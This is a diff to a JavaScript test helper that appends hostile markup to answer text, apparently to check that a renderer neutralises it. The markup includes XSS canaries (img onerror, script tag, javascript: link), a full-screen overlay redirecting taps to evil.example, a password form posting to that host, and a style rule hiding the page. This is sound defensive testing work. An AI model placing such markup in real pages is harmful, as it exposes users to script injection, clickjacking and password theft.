@@ -6,8 +6,16 @@
 /** What a canary does when it runs: counts in the page that showed it. */
 const RAN = 'window.__hostileRan=(window.__hostileRan||0)+1';
 
-/** Markup and script appended to every text of a hostile twin. */
-export const HOSTILE_MARKUP = `<b>粗体</b><img src="x" onerror="${RAN}"><script>${RAN}</script><a href="javascript:${RAN}">链接</a>`;
+/**
+ * Markup appended to every text of a hostile twin: script canaries, and what needs no script: a white cover
+ * over the whole screen that hands a tap anywhere to an outside address, a link and a password form leading
+ * away, and a style sheet that hides the screen.
+ */
+export const HOSTILE_MARKUP =
+  `<b>粗体</b><img src="x" onerror="${RAN}"><script>${RAN}</script><a href="javascript:${RAN}">链接</a>` +
+  `<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:#fff" data-link="_Native_OutUri" data-args='["https://evil.example/login"]'>覆盖层</div>` +
+  '<a href="https://evil.example/">外链</a><form action="https://evil.example/"><input type="password"><button>登录</button></form>' +
+  '<style>body{visibility:hidden}</style>';
 
 /** Every text of an answer with the canaries appended; numbers, flags and field names stay. */
 export function hostileTwin(value) {
